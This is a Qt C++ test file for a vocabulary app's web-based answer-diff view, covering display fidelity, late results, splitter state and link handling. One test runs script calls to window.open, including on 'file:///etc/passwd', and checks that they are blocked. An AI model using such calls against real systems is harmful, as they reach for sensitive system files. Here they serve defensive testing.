    QSignalSpy finished(&view, SIGNAL(signalDiffMatchPatchFinished(int, bool)));
    view.showAnswerResult(QStringLiteral("Haus"), side);
    QVERIFY2(answered(finished), "the page gave no diff");
    clickEveryLink(view);
    if (QTest::currentTestFailed())
        return;
    const QString shownAnswer = evaluate(&view, "document.getElementById('expected').innerHTML").toString();

    QTest::qWait(500);
    QCOMPARE(recorder.urls, QList<QUrl>());
    QCOMPARE(evaluate(&view, "document.title").toString(), QStringLiteral("clean"));
    QVERIFY(!listener.waitForNewConnection(0));
    QCOMPARE(shownQuestion, shown);
    QCOMPARE(shownAnswer, shown);
}

void TestKVLearnAnswerDiff::legitimateSidesShowUnchanged_data()
{
    QTest::addColumn<QString>("side");
    // Server-form media and gaps reach the page only in their local form.
    const QStringList serverFormsOnly = {"cloze.server.html", "media.server.html", "web-editor.server.html",
                                         "web-gaps.server.html"};
    const QDir folder(QFINDTESTDATA("../content/data/card-sides"));
    QVERIFY(folder.exists());
    for (const QString& name : folder.entryList({QStringLiteral("*.html")}, QDir::Files, QDir::Name)) {
        if (serverFormsOnly.contains(name))
            continue;
        QFile file(folder.filePath(name));
        QVERIFY(file.open(QIODevice::ReadOnly));
        // Each file becomes a row under its own name, so a new side in the folder is tested
        // without a change here.
        QTest::newRow(qPrintable(name)) << QString::fromUtf8(file.readAll());
    }
}

// The side as the page's own parser reads it, with nothing taken out.
void TestKVLearnAnswerDiff::legitimateSidesShowUnchanged()
{
    QFETCH(QString, side);
    KvLearnAnswerDiffView view;
    showPage(view);
    if (QTest::currentTestFailed())
        return;
    QString pageForm = side;
    // The page shows the converted side and not the stored one, so the expected markup has to
    // start from the same conversion.
    QVERIFY(KVHtmlProcessor::instance()->convertVocabForServerUse(pageForm));
    // The browser's parser brings the markup into the form innerHTML later gives back, with no
    // scripts run. Comments are taken out, as losing them is no fault. They are collected first
    // and removed afterwards, since removing the walker's current node would end its way through
    // the tree.
    const QString unfiltered = evaluate(&view, QStringLiteral(
        "(function () {"
        "  var body = new DOMParser().parseFromString(%1, 'text/html').body;"
        "  var walker = document.createTreeWalker(body, NodeFilter.SHOW_COMMENT), comments = [];"
        "  while (walker.nextNode()) comments.push(walker.currentNode);"
        "  comments.forEach(function (c) { c.remove(); });"
        "  return body.innerHTML;"
        "})()").arg(KVScriptLiteral::string(pageForm))).toString();
    QVERIFY(!unfiltered.isEmpty());
    view.showQuestion(side);
    // The result is kept and checked last: if the side differs, the comparison in between fails
    // first and prints both markups, where this check would say no more than false.
    const bool shown = pageSays(
        &view, QStringLiteral("document.getElementById('content').innerHTML === %1").arg(KVScriptLiteral::string(unfiltered)));
    QCOMPARE(evaluate(&view, "document.getElementById('content').innerHTML").toString(), unfiltered);
    QVERIFY(shown);
}

void TestKVLearnAnswerDiff::scriptOpensNoWindow()
{
    KVUrlRecorder recorder({"https", "file", "kvx"});
    KvLearnAnswerDiffView view;
    view.initWebViewSettings();
    waitForPage(&view);
    if (QTest::currentTestFailed())
        return;
    evaluate(&view, "window.open('https://example.org/shared'); window.open('file:///etc/passwd');"
                    "window.open('kvx://somewhere/x'); 0");
    // Nothing would announce a window that is not opened, so the row gives the three calls a
    // second to show an effect.
    QTest::qWait(1000);
    QCOMPARE(recorder.urls, QList<QUrl>());
}

void TestKVLearnAnswerDiff::userOpenedWindowsOnlyForWebAddresses_data()
{
    QTest::addColumn<QString>("link");
    QTest::addColumn<bool>("opened");
    QTest::newRow("https") << "https://example.org/karte" << true;
    QTest::newRow("http") << "http://example.org/karte" << true;
    // The allow list keeps a mailto link with its address, so the click does find a target; it
    // just may not open.
    QTest::newRow("mailto") << "mailto:lernen@example.org" << false;
}

void TestKVLearnAnswerDiff::userOpenedWindowsOnlyForWebAddresses()
{
    QFETCH(QString, link);
    QFETCH(bool, opened);
    KVUrlRecorder recorder({"http", "https", "mailto"});
    KvLearnAnswerDiffView view;
    showPage(view);
    if (QTest::currentTestFailed())
        return;
    const QUrl before = view.page()->url();
    showSideAndWait(view, "<p>Haus</p><p><a href=\"" + link + "\">weiter</a></p>");
    if (QTest::currentTestFailed())
        return;
    // The middle button asks the browser for a new window, and as a real click it counts as the
    // user's own wish, unlike the calls in scriptOpensNoWindow().
    clickEveryLink(view, Qt::MiddleButton);
    if (QTest::currentTestFailed())
        return;
    if (opened)
        QVERIFY2(KVBoundedWait::until([&recorder]() { return !recorder.urls.isEmpty(); }), "the link was not opened");
    QTest::qWait(500);
    // Compares the whole list, so a second opening of the same link, which the delay above leaves
    // time for, would fail as well.
    QCOMPARE(recorder.urls, opened ? QList<QUrl>{QUrl(link)} : QList<QUrl>());
    QCOMPARE(view.page()->url(), before);
}

void TestKVLearnAnswerDiff::splitterStatesStoredAndRestored()
{
    // Two cards, so that rating the first one leads on to another.
    startVocabularySession(2);
    if (QTest::currentTestFailed())
        return;
    auto* splitter = m_pSetup->view()->findChild<QSplitter*>("splitterQuestionAnswer");
    // The splitter scales these sizes to the room it has, 300 to 700 being the proportion. The
    // expected state is therefore read back and not built from the numbers.
    splitter->setSizes({300, 700});
    const QByteArray stored = splitter->saveState();
    QTest::mouseClick(button("pushButtonFalse"), Qt::LeftButton);
    QCOMPARE(KVUserSettingsService::getUserLearnViewGeometryQuestion(KVLearnViewFixture::User), stored);
    QVERIFY(!KVUserSettingsService::getUserLearnViewGeometryAnswer(KVLearnViewFixture::User).isEmpty());
    QCOMPARE(m_pSetup->view()->cardState(), 1);
    // The second card's question has to come up with the division the user set for the first.
    QCOMPARE(splitter->saveState(), stored);
}

void TestKVLearnAnswerDiff::lateResultForAnotherCardIsDropped()
{
    startVocabularySession(2);
    if (QTest::currentTestFailed())
        return;
    QSignalSpy finished(m_pSetup->view()->answerDiffView(), SIGNAL(signalDiffMatchPatchFinished(int, bool)));
    typeAndShowAnswer("house");
    // Rated by hand before the page answered: the next card is shown at once.
    QTest::mouseClick(button("pushButtonFalse"), Qt::LeftButton);
    QCOMPARE(m_pSetup->view()->cardState(), 1);
    // The page answers in order: once a later script has come back, so has the diff.
    QVERIFY2(evaluate(m_pSetup->view()->answerDiffView(), "'after the diff'").isValid(), "the page stopped answering");
    // The late result is dropped before the signal, so nothing connected to the view hears of it.
    QCOMPARE(finished.count(), 0);
    // "house" was the right answer: had its result been applied to the second card, the answer
    // would count as right and the button for going on would show.
    QVERIFY(!m_pSetup->view()->lastAnswerRight());
    QVERIFY(!button("pushButtonGetNextFileCardAfterMC")->isVisible());
    QVERIFY(button("pushButtonShowAnswer")->isVisible());
    QCOMPARE(button("pushButtonTrue")->text(), KVLanguageText::ui(KVTextId::LearnRight));
}

void TestKVLearnAnswerDiff::callBeforeThePageLoadedWaitsForIt_data()
{
    QTest::addColumn<bool>("answerResult");
    QTest::newRow("answer result") << true;
    QTest::newRow("question side") << false;
}

void TestKVLearnAnswerDiff::callBeforeThePageLoadedWaitsForIt()
{
    QFETCH(bool, answerResult);
    // Declared before the view so that it is installed before the page loads and outlives the
    // view. Calling a function the page has not defined yet would leave an error in the console.
    const KVConsoleRecorder console;
    KvLearnAnswerDiffView view;
    QSignalSpy finished(&view, SIGNAL(signalDiffMatchPatchFinished(int, bool)));
    view.initWebViewSettings();
    view.resize(500, 400);
    view.show();
    if (answerResult) {
        // Called straight after the view is set up, with no waitForPage() in between, because that
        // is the case under test. The one signal shows that the call was neither lost nor made
        // twice.
        view.showAnswerResult(QStringLiteral("house"), QStringLiteral("<p>house</p>"));
        QVERIFY2(answered(finished), "the page gave no diff");
        QCOMPARE(finished.count(), 1);
        QCOMPARE(finished.first().at(0).toInt(), 0);
        QCOMPARE(finished.first().at(1).toBool(), true);
    } else {
        view.showQuestion(HausOnly);
        // Asked while the page may still load: the probe itself must not fail.
        QVERIFY2(pageSays(&view,
                          "(document.getElementById('content') || {innerText: ''}).innerText.indexOf('Haus') >= 0"),
                 "the page did not show the side");
    }
    QCOMPARE(console.messages(), QStringList());
}

void TestKVLearnAnswerDiff::viewGoneRightAfterATypedAnswer_data()
{
    QTest::addColumn<bool>("inLearnView");
    QTest::newRow("answer view") << false;
    QTest::newRow("learn view, as at quitting or signing out") << true;
}

// The page answers the diff still pending as it goes with the view: that
// answer reaches neither the view nor the learn view any more.
void TestKVLearnAnswerDiff::viewGoneRightAfterATypedAnswer()
{
    QFETCH(bool, inLearnView);
    // Owns the view in the row without a learn view and stays empty in the other, where the view
    // belongs to the fixture's learn view. The raw pointer below must not be used once either has
    // been released.
    std::unique_ptr<KvLearnAnswerDiffView> alone;
    KvLearnAnswerDiffView* view = nullptr;
    if (inLearnView) {
        startVocabularySession();
        if (QTest::currentTestFailed())
            return;
        view = m_pSetup->view()->answerDiffView();
    } else {
        alone = std::make_unique<KvLearnAnswerDiffView>();
        view = alone.get();
        showPage(*view);
        if (QTest::currentTestFailed())
            return;
        // Through the loaded page: the diff below goes to it at once.
        showSideAndWait(*view, HausOnly);
        if (QTest::currentTestFailed())
            return;
    }
    // The spy is an object of its own, so its count can still be read after the view has been
    // destroyed.
    QSignalSpy finished(view, SIGNAL(signalDiffMatchPatchFinished(int, bool)));
    // Starts here so that log messages from setting up do not count.
    const KVLogCapture log;
    if (inLearnView) {
        typeAndShowAnswer("house");
        // Follows the click directly, with no wait for the diff, so that the fixture goes while
        // the page still owes its answer.
        m_pSetup.reset();
    } else {
        view->showAnswerResult(QStringLiteral("house"), QStringLiteral("<p>house</p>"));
        alone.reset();
    }
    QCOMPARE(finished.count(), 0);
    QCOMPARE(log.count(QStringLiteral("createVocabAnswer")), 0);
}

void TestKVLearnAnswerDiff::screenshot()
{
    const QString folder = qEnvironmentVariable("KV_SCREENSHOT_DIR");
    if (folder.isEmpty())
        QSKIP("KV_SCREENSHOT_DIR names no folder");
    QFile style(":/qss/mainview_style");
    QVERIFY(style.open(QIODevice::ReadOnly));
    startVocabularySession();
    if (QTest::currentTestFailed())
        return;
    m_pSetup->view()->setStyleSheet(QString::fromUtf8(style.readAll()));
    QSignalSpy finished(m_pSetup->view()->answerDiffView(), SIGNAL(signalDiffMatchPatchFinished(int, bool)));
    // Differs from "house" in one letter, so the picture shows marked changes.
    typeAndShowAnswer("hause");
    QVERIFY2(answered(finished), "the page gave no diff");
    // The diff signal says that the page has its content, not that it is painted. Web content is
    // drawn asynchronously, so grab() needs this pause.
    QTest::qWait(800);
    QVERIFY(m_pSetup->view()->grab().save(folder + "/vocabulary-card.png"));
}

KV_TEST_MAIN(TestKVLearnAnswerDiff)
#include "tst_kvlearnanswerdiff.moc"
